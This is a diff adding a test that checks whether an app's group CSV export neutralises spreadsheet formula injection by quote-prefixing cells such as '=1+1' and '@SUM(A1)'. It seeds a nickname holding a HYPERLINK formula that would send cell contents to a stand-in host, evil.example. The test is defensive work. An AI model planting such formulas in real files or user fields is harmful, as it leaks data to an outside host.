@@ -284,6 +284,40 @@ describe.each(backends)("statistics and export on %s", (backend) => {
     ).toBe(401);
   });
 
+  test("text cells that a spreadsheet would run as formulas are written as text; numbers stay numbers", async () => {
+    const group = await aGroup(t, { members: 2 });
+    const [a, b] = group.members as [TestUser, TestUser];
+    const nick = '=HYPERLINK("http://evil.example/?"&A1,"click")';
+    const renamed = await t.as(b)({
+      method: "POST",
+      url: "/Account/UpdateAccount(Name,Character)",
+      payload: { nickName: nick, character: 1 },
+    });
+    expect(renamed.statusCode, renamed.body).toBe(200);
+    // Titles with control characters are refused on the way in, so tabs never reach the file.
+    const titles = ["=1+1", "+1+1", "-1+1", "@SUM(A1)", "ناهار -۲"];
+    for (const name of titles) {
+      expect((await anEntry(t, group, a, 1000, [400, 600], { name })).statusCode).toBe(200);
+    }
+    const csv = await get(a, `/Group/ExportGroup?GroupId=${group.groupId}&Format=csv`);
+    const [, ...rows] = parse(csv.body, { bom: true }) as string[][];
+    expect([...new Set(rows.map((row) => row[5]))]).toEqual([
+      "'=1+1",
+      "'+1+1",
+      "'-1+1",
+      "'@SUM(A1)",
+      "ناهار -۲",
+    ]);
+    expect(new Set(rows.map((row) => row[9]))).toEqual(new Set([a.userName, `'${nick}`]));
+    expect(rows.map((row) => [row[7], row[10]]).slice(0, 2)).toEqual([
+      ["1000", "400"],
+      ["1000", "600"],
+    ]);
+    const json = (await get(a, `/Group/ExportGroup?GroupId=${group.groupId}&Format=json`)).json();
+    expect(json.entries.map((entry: { name: string }) => entry.name)).toEqual(titles);
+    expect(json.members.map((member: { name: string }) => member.name)).toContain(nick);
+  });
+
   test("with several payers, each member's paid is what they paid, in the statistics and the CSV", async () => {
     const group = await aGroup(t, { members: 3 });
     const [a, b, c] = group.members as [TestUser, TestUser, TestUser];
